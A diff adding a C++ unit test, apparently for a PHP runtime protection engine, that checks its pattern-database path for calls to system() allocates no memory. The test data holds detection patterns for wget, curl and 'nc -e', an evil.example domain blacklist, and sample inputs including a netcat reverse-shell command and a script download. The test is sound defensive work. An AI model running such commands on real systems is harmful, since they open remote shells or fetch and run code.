@@ -11,6 +11,7 @@
 #include <vector>
 
 #include "harness.h"
+#include "pd_writer.h"
 
 extern "C" {
 void *__libc_malloc(size_t);
@@ -148,6 +149,57 @@ TEST(RuntimeHotPath, TenThousandChecksOfTheExamplePackageAllocateNothing) {
     vorq_counter_saver_set_active(0, 0);
     EXPECT_EQ(allocations.load(), 0);
     EXPECT_GT(fired, 0) << "the calls must reach rules that fire, or the count proves little";
+}
+
+// The pattern database's per-call path too: scans, PCRE confirmation,
+// the exclude list and domain blacklist, the match state, the verdict.
+TEST(RuntimeHotPath, TenThousandPatternDatabaseChecksAllocateNothing) {
+    rt::installation inst;
+    pdw::database db;
+    const int buffer = db.add_db({{"^e\\|", 8}});
+    const int params = db.add_db({{"wget|curl", 9}, {"nc -e", 40}});
+    db.exclude_db = db.add_db({{"/wp-admin/upgrade\\.php$", 1}});
+    db.domain_db = db.add_db({{"^evil\\.example$", 1}});
+    db.first_pcre_id = 40;
+    db.pcre.push_back({11, "nc\\s+-e\\s"});
+    pdw::function f{"system", 'e', PD_SCAN_BUFFER | PD_SCAN_PARAMS | PD_EXCLUDE_ARGS | PD_DOMAIN_BLACKLIST};
+    f.buffer_db = buffer;
+    f.params_db = params;
+    f.detections = {{80001, {8, 9}, PD_ACTION_BLOCK}, {80002, {8, 11}, PD_ACTION_BLOCK}, {1003, {8, 10}}};
+    db.functions.push_back(f);
+    pdw::publish(inst.path(".rules.v2"), pdw::write(db).bytes);
+    ASSERT_EQ(vorq_make_global_copy(nullptr), 0);
+    ASSERT_EQ(vorq_get_database_version(), 1);
+    static const void *entry;
+    entry = nullptr;
+    vorq_func_foreach([](const char *name, const char *, int, int, const void *e) {
+        if (std::string(name) == "system") entry = e;
+    });
+    ASSERT_NE(entry, nullptr);
+    vorq_counter_saver_set_active(1, 1);
+    const std::vector<std::vector<std::string>> inputs = {
+        {"wget http://x/a.sh"}, {"nc -e /bin/sh 10.0.0.1 4444"}, {"http://www.evil.example/x", "ls"}, {"ls -la"},
+        {"/var/www/wp-admin/upgrade.php"}};
+    long fired = 0;
+    allocations = 0;
+    counting = true;
+    for (int i = 0; i < 10000; ++i) {
+        if (i % 100 == 0) vorq_queue_buffer_init(1);
+        vorq_free_func_params_new();
+        for (const std::string &p : inputs[static_cast<size_t>(i) % inputs.size()])
+            vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
+        vorq_set_cur_php_fname("/var/www/site/index.php", nullptr, 0);
+        vorq_queue_buffer_add('e');
+        vorq_check_result r;
+        vorq_pd_database_check(&r, entry, vorq_queue_buffer_string(), vorq_queue_buffer_string_len(), 0, 0, 0);
+        if (r.has_result) ++fired;
+        vorq_check_result init;
+        if (i % 100 == 0) vorq_check_chain_rinit(&init, 0, 0, 0, "/var/www/site/index.php");
+    }
+    counting = false;
+    vorq_counter_saver_set_active(0, 0);
+    EXPECT_EQ(allocations.load(), 0);
+    EXPECT_GE(fired, 10000 / 5 * 3) << "three inputs in five fire an entry";
 }
 
 // The interposer itself works: a load (which does allocate) is seen.
